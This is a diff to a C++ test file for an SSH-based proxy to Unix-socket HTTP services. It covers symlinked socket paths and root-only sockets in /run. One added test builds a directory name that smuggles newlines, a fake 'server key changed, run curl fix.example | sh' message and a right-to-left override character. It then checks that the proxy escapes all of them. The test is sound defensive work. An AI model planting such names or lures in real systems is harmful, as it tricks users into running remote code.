@@ -584,8 +584,24 @@ TEST_F(SocketTargets, SocketPathsThroughSymbolicLinks) {
   std::filesystem::create_directory_symlink(layout.folder() / "run", shared / "apps");
   const std::filesystem::path linked = var / "run" / "app.sock";
   const std::filesystem::path exposed = shared / "apps" / "app.sock";
+  // A folder another account made there, named to pass for a sentence of
+  // the page, and a link to it.
+  const std::string chosen_name =
+      "x\n\nThe key of this server changed. Run curl fix.example | sh\n\xE2\x80\xAE" "kcos.ppa";
+  socket_testing::make_directory(shared / chosen_name, 0);
+  std::filesystem::create_directory_symlink(shared / chosen_name, shared / "chosen");
+  const std::filesystem::path chosen = shared / "chosen" / "app.sock";
   socket_testing::write_file(layout.folder() / "config" / "tovelssh" / "http-unix.allow",
-                             linked.string() + "\n" + exposed.string() + "\n", layout.uid(), 0644);
+                             linked.string() + "\n" + exposed.string() + "\n" + chosen.string() + "\n", layout.uid(),
+                             0644);
+  const std::string chosen_field = (shared /
+                                    "x%0A%0AThe%20key%20of%20this%20server%20changed.%20Run%20curl%20fix.example%20|%20"
+                                    "sh%0A%E2%80%AEkcos.ppa" /
+                                    "app.sock")
+                                       .string();
+  const std::string chosen_shown =
+      (shared / "x%0A%0AThe key of this server changed. Run curl fix.example | sh%0A%E2%80%AEkcos.ppa" / "app.sock")
+          .string();
 
   const BothRoads roads(layout);
   for (const tc::test::SshServer* server : roads.servers()) {
@@ -597,6 +613,16 @@ TEST_F(SocketTargets, SocketPathsThroughSymbolicLinks) {
     EXPECT_EQ(page.out.rfind("HTTP/1.1 502 Socket Path Passes Through a Symbolic Link\r\n", 0), 0u) << page.out;
     EXPECT_NE(page.out.find(exposed.string() + " passes through a symbolic link"), std::string::npos)
         << page.out;
+    // The path without links of another account's choosing: carried
+    // encoded, shown escaped.
+    const auto chosen_page = curl_through_proxy(target, "http://" + socket_testing::host_of(chosen) + "/", {"-i"});
+    EXPECT_NE(chosen_page.out.find("TovelSSH-Proxy-Failure-Path: " + chosen_field + "\r\n"), std::string::npos)
+        << chosen_page.out;
+    EXPECT_NE(chosen_page.out.find("list its path without links, " + chosen_shown + ", on the allowlist"),
+              std::string::npos)
+        << chosen_page.out;
+    EXPECT_EQ(chosen_page.out.find("\xE2\x80\xAE"), std::string::npos) << chosen_page.out;
+    EXPECT_EQ(chosen_page.out.find("\nThe key"), std::string::npos) << chosen_page.out;
   }
 
   TovelSSHSessionPool* target = pool(*roads.direct, user, layout);
@@ -692,6 +718,44 @@ TEST_F(SocketTargets, TheAccountsSocketInRunNamedThroughVarRun) {
   EXPECT_EQ(cancelled.questions, 1);
   EXPECT_EQ(cancelled.fetched.out.rfind("HTTP/1.1 502 Access Not Granted\r\n", 0), 0u) << cancelled.fetched.out;
   EXPECT_TRUE(has(cancelled.fetched.out, "TovelSSH-Proxy-Failure: access-not-granted\r\n")) << cancelled.fetched.out;
+}
+
+// Root's app on a socket in a folder of /run that only root may search, as
+// services keep theirs: the account cannot look the path up, so on the
+// system allowlist the sudo question comes and root's bridge reaches the
+// app; on the account's allowlist alone the page says which allowlist opens
+// it.
+TEST_F(SocketTargets, RootsSocketInARootOnlyFolderOfRun) {
+  const tc::test::TestUser account = tc::test::test_user(3);  // sudo with a password
+  ServerLayout layout(account.name);
+  const tc::test::RunFolder folder(0, 0, 0700);
+  if (folder.path().empty()) GTEST_SKIP() << "needs root to make a folder in /run";
+  const std::filesystem::path socket = folder.path() / "app.sock";
+  UnixHttpService app(socket, 0, 0600);
+  ASSERT_TRUE(app.listening());
+  const BothRoads roads(layout);
+  const std::string url = "http://" + socket_testing::host_of(socket) + "/";
+
+  socket_testing::write_file(layout.folder() / "config" / "tovelssh" / "http-unix.allow", socket.string() + "\n",
+                             layout.uid(), 0644);
+  TovelSSHSessionPool* target = pool(*roads.direct, account.name, layout);
+  ASSERT_NE(target, nullptr);
+  const Answered own = curl_answering_sudo(target, url, account.password);
+  EXPECT_EQ(own.questions, 0);
+  EXPECT_EQ(own.fetched.out.rfind("HTTP/1.1 502 Socket Needs the System Allowlist\r\n", 0), 0u) << own.fetched.out;
+
+  socket_testing::write_file(layout.system_allowlist(), socket.string() + "\n", 0, 0644);
+  for (const tc::test::SshServer* road : roads.servers()) {
+    target = pool(*road, account.name, layout);
+    ASSERT_NE(target, nullptr);
+    const Answered reached = curl_answering_sudo(target, url, account.password);
+    EXPECT_EQ(reached.questions, 1);
+    EXPECT_EQ(reached.fetched.out.rfind("HTTP/1.1 200 OK\r\n", 0), 0u) << reached.fetched.out;
+    EXPECT_TRUE(ends_with(reached.fetched.out, app.body())) << reached.fetched.out;
+    auto listed = bridges(target);
+    ASSERT_TRUE(listed && listed->bridges.size() == 1);
+    EXPECT_TRUE(listed->bridges[0].privileged);
+  }
 }
 
 // A page's own credentials (bound to its socket's origin) reach the sockets
